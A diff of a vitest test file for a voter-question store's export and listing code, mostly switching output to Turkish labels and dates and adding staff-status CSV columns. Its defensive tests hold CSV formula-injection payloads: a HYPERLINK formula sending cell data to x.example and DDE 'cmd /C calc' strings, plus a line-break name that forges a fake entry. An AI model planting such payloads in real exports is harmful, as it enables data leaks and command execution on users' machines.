@@ -4,7 +4,8 @@ import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { promisify } from 'node:util';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import { formatCsv, formatJson, formatReadable } from './export.ts';
+import { formatJson, formatReadable } from './export.ts';
+import { openConsoleStore } from '../store/console-open.ts';
 import { openQuestionStore, type StoredQuestion } from '../store/index.ts';
 
 const NEWER: StoredQuestion = {
@@ -39,19 +40,19 @@ describe('readable listing', () => {
   it('shows time, name, e-mail and question of each, in the order given', () => {
     expect(text).toBe(
       [
-        '#2  2024-03-02T08:30:00.000Z',
-        'Name:     Şule "Şu" Çınar',
-        'E-mail:   sule@örnek.tr',
-        'Question: Su, ne zaman?',
-        '          İkinci satır',
-        '          üçüncü',
+        '#2  02.03.2024 11:30',
+        'Ad:      Şule "Şu" Çınar',
+        'E-posta: sule@örnek.tr',
+        'Soru:    Su, ne zaman?',
+        '         İkinci satır',
+        '         üçüncü',
         '',
-        '#1  2024-03-01T21:05:09.123Z',
-        'Name:     (empty)',
-        'E-mail:   (empty)',
-        'Question: renk \\u{1b}[31mkırmızı\\u{1b}[0m 🎉',
+        '#1  02.03.2024 00:05',
+        'Ad:      (boş)',
+        'E-posta: (boş)',
+        'Soru:    renk \\u{1b}[31mkırmızı\\u{1b}[0m 🎉',
         '',
-        '2 question(s)',
+        '2 soru',
         '',
       ].join('\n'),
     );
@@ -76,27 +77,23 @@ describe('readable listing', () => {
     ];
     const tail = [
       '',
-      'Erased 2024-06-29T21:00:00.000Z (retention period): 12 question(s) received ' +
-        '2024-01-05T09:00:00.000Z to 2024-03-31T20:00:00.000Z',
-      "Erased 2024-07-02T10:00:00.000Z (voter's request): 1 question(s) received " +
-        '2024-04-02T08:00:00.000Z to 2024-04-02T08:00:00.000Z',
+      '30.06.2024 00:00 silindi (saklama süresi doldu): 12 soru, alınma 05.01.2024 12:00 – 31.03.2024 23:00',
+      '02.07.2024 13:00 silindi (kişisel veri talebi): 1 soru, alınma 02.04.2024 11:00 – 02.04.2024 11:00',
       '',
     ].join('\n');
     expect(formatReadable([NEWER, OLDER], erasures)).toBe(text + tail);
-    expect(formatReadable([], erasures)).toBe('No questions stored.\n' + tail);
+    expect(formatReadable([], erasures)).toBe('Kayıtlı soru yok.\n' + tail);
   });
 
   it('cannot print an entry of its own through a name with line breaks', () => {
     const fake = {
       ...OLDER,
       id: 3,
-      name: 'Ali\n\n#999  2024-03-01T00:00:00.000Z\nName:     Sahte',
+      name: 'Ali\n\n#999  01.03.2024 00:00\nAd:      Sahte',
     };
     const lines = formatReadable([fake]).split('\n');
-    expect(lines.filter((line) => line.startsWith('#'))).toEqual(['#3  2024-03-01T21:05:09.123Z']);
-    expect(lines[1]).toBe(
-      'Name:     Ali\\u{a}\\u{a}#999  2024-03-01T00:00:00.000Z\\u{a}Name:     Sahte',
-    );
+    expect(lines.filter((line) => line.startsWith('#'))).toEqual(['#3  02.03.2024 00:05']);
+    expect(lines[1]).toBe('Ad:      Ali\\u{a}\\u{a}#999  01.03.2024 00:00\\u{a}Ad:      Sahte');
   });
 
   it.each([
@@ -114,51 +111,17 @@ describe('readable listing', () => {
     ['a tab, kept', 'a\tb', 'a\tb'],
   ])('shows %s in a name and an e-mail as escapes', (_label, value, shown) => {
     const text = formatReadable([{ ...OLDER, name: value, email: value, question: value }]);
-    expect(text).toContain(`Name:     ${shown}\n`);
-    expect(text).toContain(`E-mail:   ${shown}\n`);
-    expect(text).toContain(`Question: ${shown}\n`);
+    expect(text).toContain(`Ad:      ${shown}\n`);
+    expect(text).toContain(`E-posta: ${shown}\n`);
+    expect(text).toContain(`Soru:    ${shown}\n`);
   });
 
   it('says so when there is nothing', () => {
-    expect(formatReadable([])).toBe('No questions stored.\n');
+    expect(formatReadable([])).toBe('Kayıtlı soru yok.\n');
   });
 });
 
 describe('exports', () => {
-  it('writes RFC 4180 CSV with CRLF records and quoted fields', () => {
-    expect(formatCsv([NEWER, OLDER])).toBe(
-      'id,received_at,name,email,question\r\n' +
-        '2,2024-03-02T08:30:00.000Z,"Şule ""Şu"" Çınar",sule@örnek.tr,"Su, ne zaman?\nİkinci satır\r\nüçüncü"\r\n' +
-        '1,2024-03-01T21:05:09.123Z,,,renk \u001b[31mkırmızı\u001b[0m 🎉\r\n',
-    );
-  });
-
-  it.each([
-    ['=1+1', "'=1+1"],
-    ['+90 555', "'+90 555"],
-    ['-2+3', "'-2+3"],
-    ['@SUM(A1)', "'@SUM(A1)"],
-    ['\t=1', "'\t=1"],
-    ['\r=1', `"'\r=1"`],
-    ['a=1', 'a=1'],
-    [' =1', ' =1'],
-    ['', ''],
-  ])('makes the field %j safe for a spreadsheet', (value, field) => {
-    const csv = formatCsv([{ ...OLDER, question: value }]);
-    expect(csv.split('\r\n')[1]).toBe(`1,2024-03-01T21:05:09.123Z,,,${field}`);
-  });
-
-  it('prefixes formulas in every column, and gives them exactly when raw', () => {
-    expect(formatCsv([FORMULAS]).split('\r\n')[1]).toBe(
-      `3,2024-03-03T10:00:00.000Z,"'=HYPERLINK(""http://x.example/?""&A1,""tıkla"")",` +
-        `'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0`,
-    );
-    expect(formatCsv([FORMULAS], { raw: true }).split('\r\n')[1]).toBe(
-      `3,2024-03-03T10:00:00.000Z,"=HYPERLINK(""http://x.example/?""&A1,""tıkla"")",` +
-        `+cmd|' /C calc'!A0,@SUM(1+1)*cmd|' /C calc'!A0`,
-    );
-  });
-
   it('writes JSON that reads back to the same values', () => {
     const parsed = JSON.parse(formatJson([NEWER, OLDER])) as unknown;
     expect(parsed).toEqual(
@@ -194,6 +157,13 @@ describe('npm run questions', () => {
     await store.add({ ...OLDER });
     await store.add({ ...NEWER });
     await store.close();
+    const console = await openConsoleStore(file);
+    await console.setQuestionStatus(3, 'yanitlandi', {
+      note: 'Arandı',
+      by: 'ayse',
+      at: '2024-03-02T10:00:00.000Z',
+    });
+    await console.close();
   }, LIMIT);
   afterAll(() => rmSync(dir, { recursive: true, force: true }));
 
@@ -214,10 +184,18 @@ describe('npm run questions', () => {
     'exports CSV with formulas defused, and as they are with --raw',
     async () => {
       const csv = await questions(['--csv'], file);
-      expect(csv.stdout.split('\r\n')[1]).toMatch(/^3,2024-03-02T08:30:00.000Z,"Şule/);
-      expect(csv.stdout).toContain(`,"'=HYPERLINK(`);
+      const lines = csv.stdout.split('\r\n');
+      // The console's columns, with what staff did with each question.
+      expect(lines[0]).toBe(
+        '\ufeff"No";"Alınma zamanı";"Durum";"Ad";"E-posta";"Soru";"Not";"İşlem zamanı";"İşleyen"',
+      );
+      // The question's own CRLF stays inside its quoted field.
+      expect(lines.slice(1).join('\r\n')).toMatch(
+        /^"3";"02\.03\.2024 11:30";"Yanıtlandı";"Şule ""Şu"" Çınar";"sule@örnek\.tr";"Su, ne zaman\?\nİkinci satır\r\nüçüncü";"Arandı";"02\.03\.2024 13:00";"ayse"\r\n"2";/,
+      );
+      expect(csv.stdout).toContain(`;"'=HYPERLINK(`);
       const raw = await questions(['--csv', '--raw'], file);
-      expect(raw.stdout).toContain(`,"=HYPERLINK(`);
+      expect(raw.stdout).toContain(`;"=HYPERLINK(`);
     },
     LIMIT,
   );
@@ -226,7 +204,7 @@ describe('npm run questions', () => {
     'prints the questions for a person by default',
     async () => {
       const readable = await questions([], file);
-      expect(readable.stdout).toContain('3 question(s)');
+      expect(readable.stdout).toContain('\n3 soru\n');
     },
     LIMIT,
   );
